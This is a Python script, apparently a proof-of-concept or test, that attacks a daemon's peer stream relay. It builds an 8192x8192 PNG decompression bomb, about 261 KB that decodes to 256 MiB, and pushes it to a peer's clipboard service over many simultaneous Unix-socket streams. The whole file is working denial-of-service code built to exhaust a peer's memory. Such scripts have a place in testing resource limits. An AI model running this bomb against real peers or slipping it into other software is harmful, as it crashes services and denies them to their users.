#!/usr/bin/env python3
"""A clipboard image bomb through a daemon's peer stream relay: an 8192x8192 RGBA PNG of zeros
(about 261 KB that decode to 256 MiB) set on a peer by N streams at once.

clip_bomb.py SOCK PEER N    prints one line per stream: "set" when the peer took the picture,
                            "refused: WHY" when it answered no, "closed" when it answered nothing
"""
import json
import socket
import struct
import sys
import threading
import zlib

SIDE = 8192


def bomb():
    raw = zlib.compressobj(9)
    row = b"\0" * (1 + SIDE * 4)
    idat = b"".join(raw.compress(row) for _ in range(SIDE)) + raw.flush()

    def chunk(kind, data):
        return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))

    head = chunk(b"IHDR", struct.pack(">IIBBBBB", SIDE, SIDE, 8, 6, 0, 0, 0))
    return b"\x89PNG\r\n\x1a\n" + head + chunk(b"IDAT", idat) + chunk(b"IEND", b"")


def frame(body):
    return struct.pack(">I", len(body)) + body


def read_exact(s, n):
    data = b""
    while len(data) < n:
        part = s.recv(n - len(data))
        if not part:
            return None
        data += part
    return data


def read_frame(s):
    head = read_exact(s, 4)
    if head is None:
        return None
    return read_exact(s, struct.unpack(">I", head)[0])


def main():
    sock, peer, n = sys.argv[1], sys.argv[2], int(sys.argv[3])
    png = bomb()
    record = json.dumps({"t": "image", "width": SIDE, "height": SIDE, "len": len(png)}).encode()
    conns = []
    for _ in range(n):
        s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        s.settimeout(120)
        s.connect(sock)
        s.sendall(frame(json.dumps({"op": "open", "peer": peer,
                                    "req": {"svc": "clip", "op": "set"}}).encode()))
        # The relay's answer stands for the peer's first acknowledgement.
        got = read_frame(s)
        if got is None or not json.loads(got).get("ok"):
            print("open failed: %r" % got, flush=True)
            sys.exit(1)
        conns.append(s)
    results = [None] * n
    start = threading.Barrier(n)

    def one(i):
        s = conns[i]
        start.wait()
        try:
            s.sendall(frame(record) + png)
            got = read_frame(s)
        except OSError as e:
            got = None
            print("stream %d: %s" % (i, e), file=sys.stderr)
        if got is None:
            results[i] = "closed"
        else:
            answer = json.loads(got)
            results[i] = "set" if answer.get("ok") else "refused: %s" % answer.get("why")
        s.close()

    threads = [threading.Thread(target=one, args=(i,)) for i in range(n)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    for r in results:
        print(r, flush=True)


if __name__ == "__main__":
    main()
